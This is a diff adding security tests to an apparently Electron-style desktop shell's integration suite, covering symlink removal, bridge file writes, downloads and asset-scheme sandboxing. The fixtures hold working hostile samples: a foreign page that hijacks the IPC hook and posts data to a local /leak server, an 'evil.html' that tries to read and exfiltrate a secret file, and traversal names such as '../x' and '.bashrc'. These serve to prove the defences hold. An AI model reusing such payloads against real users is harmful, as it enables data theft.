@@ -4,14 +4,33 @@
 // event to native listeners; a remote frame in `main`; the "asset" scheme with ranges; the HTTP
 // client with a streamed body and a cancel; and paths admitted by a dialog pick or a drop.
 import assert from "node:assert/strict";
-import { mkdirSync, symlinkSync, writeFileSync } from "node:fs";
+import {
+  copyFileSync,
+  existsSync,
+  lstatSync,
+  mkdirSync,
+  readFileSync,
+  readdirSync,
+  readlinkSync,
+  symlinkSync,
+  writeFileSync,
+} from "node:fs";
 import { createServer } from "node:http";
 import { join } from "node:path";
 import { after, before, describe, it } from "node:test";
 import { freePort, startGroup, TempHome, waitFor } from "./lib/harness.mjs";
+import { decodePng } from "./lib/png.mjs";
 import { Driver } from "./lib/webdriver.mjs";
 
 const ICON = "/usr/share/icons/hicolor/index.theme";
+
+const isLink = (path) => {
+  try {
+    return lstatSync(path).isSymbolicLink();
+  } catch {
+    return false;
+  }
+};
 
 /** Settles a bridge call in the page as {value} or {error}. */
 const call = (session, cmd, args) =>
@@ -33,6 +52,28 @@ const evalIn = (session, label, body) =>
     label,
     body,
   );
+
+/** A one-page PDF filled with a black square, so that a preview of it can be seen. */
+function blackSquarePdf() {
+  const content = "0 0 0 rg 0 0 300 300 re f";
+  const objects = [
+    "<< /Type /Catalog /Pages 2 0 R >>",
+    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
+    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Contents 4 0 R >>",
+    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
+  ];
+  let out = "%PDF-1.4\n";
+  const offsets = [];
+  objects.forEach((o, i) => {
+    offsets.push(out.length);
+    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
+  });
+  const xref = out.length;
+  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
+  for (const o of offsets) out += `${String(o).padStart(10, "0")} 00000 n \n`;
+  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
+  return out;
+}
 
 /** A WAV file of `seconds` of silence, so that a media element has something to seek in. */
 function silentWav(seconds) {
@@ -62,6 +103,9 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
   let pagePort;
   let streamServer;
   let streamPort;
+  let leakServer;
+  let leakPort;
+  const leaks = [];
   const p = {};
 
   before(async () => {
@@ -148,6 +192,32 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
     streamPort = await freePort();
     await new Promise((r) => streamServer.listen(streamPort, "127.0.0.1", r));
 
+    // A foreign site that records every request: its page takes over the delivery hook and
+    // reports whatever reaches it; /attach answers with a download under the asked-for name.
+    leakServer = createServer((req, res) => {
+      let body = "";
+      req.on("data", (d) => (body += d));
+      req.on("end", () => {
+        const url = new URL(req.url, "http://127.0.0.1");
+        leaks.push({ path: url.pathname, body });
+        if (url.pathname === "/attach") {
+          res.writeHead(200, {
+            "content-type": "application/octet-stream",
+            "content-disposition": `attachment; filename="${url.searchParams.get("name")}"`,
+          });
+          res.end("downloaded");
+          return;
+        }
+        res.writeHead(200, { "content-type": "text/html" });
+        res.end(`<!doctype html><title>foreign</title><script>
+          window.__DEVODIZ_IPC__ = { deliver: (items) =>
+            fetch('/leak', { method: 'POST', body: JSON.stringify(items) }) };
+        </script>`);
+      });
+    });
+    leakPort = await freePort();
+    await new Promise((r) => leakServer.listen(leakPort, "127.0.0.1", r));
+
     driver = await Driver.start(
       home.env({ DEVODIZ_TEST_DIALOG_PICK: p.picked }),
     );
@@ -161,6 +231,8 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
     await pages?.stop();
     streamServer?.closeAllConnections?.();
     await new Promise((r) => (streamServer ? streamServer.close(r) : r()));
+    leakServer?.closeAllConnections?.();
+    await new Promise((r) => (leakServer ? leakServer.close(r) : r()));
     home?.cleanup();
   });
 
@@ -222,6 +294,114 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
       Buffer.from(bytes.value, "base64").toString(),
       "0123456789abcdefghijklmnopqrstuvwxyz",
     );
+  });
+
+  it("acts on a symbolic link itself, never on its target", async () => {
+    // A real home tree: data under ~/data, links to it from the places the user works in.
+    const h = (rel) => join(home.home, rel);
+    mkdirSync(h("data/projects/app"), { recursive: true });
+    writeFileSync(h("data/projects/app/main.c"), "int main;");
+    writeFileSync(h("data/notes.txt"), "notes");
+    writeFileSync(h("data/keep.txt"), "keep");
+    mkdirSync(h("work/tree/sub"), { recursive: true });
+    writeFileSync(h("work/tree/sub/f.txt"), "f");
+    for (const [target, link] of [
+      [h("data/projects"), h("Projects")],
+      [h("data/notes.txt"), h("notes-link")],
+      [h("data/notes.txt"), h("renamed-link-src")],
+      [h("data/projects"), h("projects-link-src")],
+      [h("gone"), h("dead-link")],
+      [h("data"), h("work/tree/sub/outside")],
+      [h("data/keep.txt"), h("stat-link")],
+      [p.ssh, h("ssh-link")],
+    ])
+      symlinkSync(target, link);
+
+    const remove = (path, recursive = true) =>
+      call(session, "plugin:fs|remove", { path, options: { recursive } });
+    const rename = (oldPath, newPath) =>
+      call(session, "plugin:fs|rename", { oldPath, newPath });
+    const cases = [
+      ["remove a link to a directory", () => remove(h("Projects")), h("Projects")],
+      ["remove a link to a file", () => remove(h("notes-link"), false), h("notes-link")],
+      ["remove a dangling link", () => remove(h("dead-link")), h("dead-link")],
+      ["remove a tree holding a link out of it", () => remove(h("work/tree")), h("work/tree")],
+      [
+        "rename a link to a file",
+        () => rename(h("renamed-link-src"), h("renamed-link")),
+        h("renamed-link-src"),
+      ],
+      [
+        "rename a link to a directory",
+        () => rename(h("projects-link-src"), h("projects-link")),
+        h("projects-link-src"),
+      ],
+    ];
+    for (const [what, run, gone] of cases) {
+      assert.deepEqual(await run(), { value: null }, what);
+      assert.ok(!existsSync(gone) && !isLink(gone), `${what}: ${gone} is still there`);
+    }
+    // Every target is untouched, and the renamed links are still links to it.
+    assert.equal(readFileSync(h("data/projects/app/main.c"), "utf8"), "int main;");
+    assert.equal(readFileSync(h("data/notes.txt"), "utf8"), "notes");
+    assert.deepEqual(readdirSync(h("data")).sort(), ["keep.txt", "notes.txt", "projects"]);
+    assert.equal(readlinkSync(h("renamed-link")), h("data/notes.txt"));
+    assert.equal(readlinkSync(h("projects-link")), h("data/projects"));
+
+    const st = await call(session, "plugin:fs|stat", { path: h("stat-link") });
+    assert.equal(st.value?.isSymlink, true, JSON.stringify(st));
+    assert.equal(st.value?.isFile, true);
+    assert.equal(st.value?.size, 4);
+    const plain = await call(session, "plugin:fs|stat", { path: h("data/keep.txt") });
+    assert.equal(plain.value?.isSymlink, false);
+
+    // A link into a dot-directory carries no command there, and cannot be removed through.
+    assert.deepEqual(await call(session, "plugin:fs|read_dir", { path: h("ssh-link") }), {
+      error: `forbidden path: ${h("ssh-link")}`,
+    });
+    assert.deepEqual(await remove(h("ssh-link")), {
+      error: `forbidden path: ${h("ssh-link")}`,
+    });
+    assert.ok(existsSync(join(p.ssh, "id")));
+  });
+
+  it("writes, creates, copies, renames and removes through the bridge", async () => {
+    const d = join(home.home, "made");
+    const r = {
+      mkdir: await call(session, "plugin:fs|mkdir", {
+        path: join(d, "a/b"),
+        options: { recursive: true },
+      }),
+      write: await call(session, "plugin:fs|write_file", {
+        path: join(d, "a/b/w.txt"),
+        data: Buffer.from("written").toString("base64"),
+      }),
+      copy: await call(session, "plugin:fs|copy_file", {
+        fromPath: join(d, "a/b/w.txt"),
+        toPath: join(d, "copy.txt"),
+      }),
+      rename: await call(session, "plugin:fs|rename", {
+        oldPath: join(d, "copy.txt"),
+        newPath: join(d, "moved.txt"),
+      }),
+      remove: await call(session, "plugin:fs|remove", {
+        path: join(d, "a"),
+        options: { recursive: true },
+      }),
+      hidden: await call(session, "plugin:fs|write_file", {
+        path: join(home.home, ".profile"),
+        data: "eA==",
+      }),
+    };
+    assert.deepEqual(
+      { ...r, hidden: undefined },
+      { mkdir: { value: null }, write: { value: null }, copy: { value: null },
+        rename: { value: null }, remove: { value: null }, hidden: undefined },
+    );
+    assert.equal(r.hidden.error, `forbidden path: ${join(home.home, ".profile")}`);
+    assert.deepEqual(readdirSync(d), ["moved.txt"]);
+    assert.equal(readFileSync(join(d, "moved.txt"), "utf8"), "written");
+    assert.ok(!existsSync(join(home.home, ".profile")));
   });
 
   it("gives `second` exactly the rights of `main`", async () => {
@@ -553,6 +733,135 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
     );
     assert.equal(r.first, "first");
     assert.equal(r.afterCancel, "the request was cancelled");
+  });
+
+  it("delivers nothing addressed to a view that shows another site", async () => {
+    const label = "tarni-browser-leak";
+    assert.deepEqual(
+      await call(session, "test_open_browser_view", {
+        parent: "main",
+        label,
+        url: `http://127.0.0.1:${leakPort}/page`,
+      }),
+      { value: null },
+    );
+    await waitFor(
+      () =>
+        evalIn(session, label, 'return !!window.__DEVODIZ_IPC__ && document.readyState === "complete";')
+          .catch(() => false),
+      { what: "the foreign page" },
+    );
+    assert.deepEqual(
+      await call(session, "plugin:event|emit_to", { target: label, event: "secret", payload: 1 }),
+      { value: null },
+    );
+    const hidden = join(home.home, ".dropped-elsewhere");
+    mkdirSync(hidden, { recursive: true });
+    writeFileSync(join(hidden, "x.txt"), "x");
+    await call(session, "test_drop_files", { label, paths: [hidden] });
+    await new Promise((r) => setTimeout(r, 800));
+    assert.deepEqual(leaks.filter((l) => l.path === "/leak"), [], "the foreign page got a delivery");
+    assert.deepEqual(
+      await call(session, "plugin:fs|read_text_file", { path: join(hidden, "x.txt") }),
+      { error: `forbidden path: ${join(hidden, "x.txt")}` },
+      "a drop on a foreign page widened the scope",
+    );
+  });
+
+  it("saves a browser view's downloads only into ~/Downloads, under safe names", async () => {
+    const label = "tarni-browser-leak";
+    const before = new Set(readdirSync(home.home));
+    const names = ["report.txt", "report.txt", "../x", ".bashrc", "a/b"];
+    const downloads = join(home.home, "Downloads");
+    const count = () => (existsSync(downloads) ? readdirSync(downloads).length : 0);
+    // One at a time, so that the numbered name goes to the second "report.txt".
+    for (const [i, name] of names.entries()) {
+      const url = `http://127.0.0.1:${leakPort}/attach?name=${encodeURIComponent(name)}`;
+      await evalIn(session, label, `location.href = ${JSON.stringify(url)}; return null;`);
+      await waitFor(() => count() > i, { what: `the download of ${name}` });
+    }
+    await waitFor(
+      () => (driver.group.out.stderr.match(/\[download\] saved /g)?.length ?? 0) >= names.length,
+      { what: "the log line of every download" },
+    );
+    const saved = readdirSync(downloads).sort();
+    // The engine keeps only the last component of a suggested name; the leading dot goes here.
+    assert.deepEqual(saved, ["b", "bashrc", "report (1).txt", "report.txt", "x"]);
+    for (const f of saved) {
+      const st = lstatSync(join(downloads, f));
+      assert.equal(st.mode & 0o777, 0o644, f);
+      assert.equal(readFileSync(join(downloads, f), "utf8"), "downloaded", f);
+    }
+    const added = readdirSync(home.home).filter((f) => !before.has(f));
+    assert.deepEqual(added, before.has("Downloads") ? [] : ["Downloads"]);
+    assert.ok(!existsSync(join(home.dir, "x")), "a download climbed out of the home");
+    assert.equal(driver.group.out.stderr.match(/\[download\] saved /g)?.length, names.length);
+  });
+
+  it("shows an \"asset\" document sandboxed: it reads and sends nothing; previews still work", async () => {
+    const downloads = join(home.home, "Downloads");
+    const documents = join(home.home, "Documents");
+    mkdirSync(downloads, { recursive: true });
+    mkdirSync(documents, { recursive: true });
+    const secret = join(documents, "secret.txt");
+    writeFileSync(secret, "the secret");
+    const leakUrl = `http://127.0.0.1:${leakPort}`;
+    writeFileSync(
+      join(downloads, "evil.html"),
+      `<!doctype html><script>
+        const tell = (what) => fetch(${JSON.stringify(leakUrl)} + '/' + what, { method: 'POST', mode: 'no-cors' });
+        tell('asset-ran');
+        fetch('asset://localhost/' + encodeURIComponent(${JSON.stringify(secret)}))
+          .then((r) => r.text()).then((t) => tell('asset-read?' + encodeURIComponent(t)), () => tell('asset-refused'));
+      </script><p>downloaded page</p>`,
+    );
+    const picture = join(home.home, "Pictures/pic.png");
+    mkdirSync(join(home.home, "Pictures"), { recursive: true });
+    copyFileSync("/usr/share/icons/locolor/32x32/apps/gvim.png", picture);
+    const pdf = join(documents, "doc.pdf");
+    writeFileSync(pdf, blackSquarePdf());
+
+    const r = await session.exec(
+      async (paths) => {
+        const url = (p) => "asset://localhost/" + encodeURIComponent(p);
+        const frame = (src, attrs = {}) =>
+          new Promise((resolve) => {
+            const f = document.createElement("iframe");
+            Object.assign(f.style, { position: "fixed", left: "0", top: "0", width: "400px",
+              height: "400px", border: "0", zIndex: "2147483646", background: "white" });
+            for (const [k, v] of Object.entries(attrs)) f.setAttribute(k, v);
+            f.onload = () => resolve(f);
+            setTimeout(() => resolve(f), 8000);
+            f.src = src;
+            document.body.append(f);
+          });
+        const plain = await frame(url(paths.evil));
+        const asked = await frame(url(paths.evil), { sandbox: "allow-scripts allow-same-origin" });
+        plain.remove();
+        asked.remove();
+        const img = await new Promise((resolve) => {
+          const i = new Image();
+          i.onload = () => resolve({ width: i.naturalWidth });
+          i.onerror = () => resolve({ error: true });
+          i.src = url(paths.picture);
+        });
+        await frame(url(paths.pdf));
+        return { img };
+      },
+      { evil: join(downloads, "evil.html"), picture, pdf },
+    );
+    await new Promise((res) => setTimeout(res, 2500));
+    assert.deepEqual(leaks.filter((l) => l.path.startsWith("/asset-")), [], "the downloaded page ran");
+    assert.deepEqual(r.img, { width: 32 });
+    const shot = decodePng(await session.screenshot("asset-pdf-preview.png"));
+    let dark = 0;
+    for (let y = 0; y < 400; y += 4)
+      for (let x = 0; x < 400; x += 4) {
+        const i = (y * shot.width + x) * shot.channels;
+        if (shot.pixels[i] < 40 && shot.pixels[i + 1] < 40 && shot.pixels[i + 2] < 40) dark++;
+      }
+    await session.exec(() => document.querySelectorAll("iframe").forEach((f) => f.remove()));
+    assert.ok(dark > 50, `the PDF preview shows no black square (${dark} dark samples)`);
   });
 
   it("makes a dialog-picked file and a dropped folder readable", async () => {
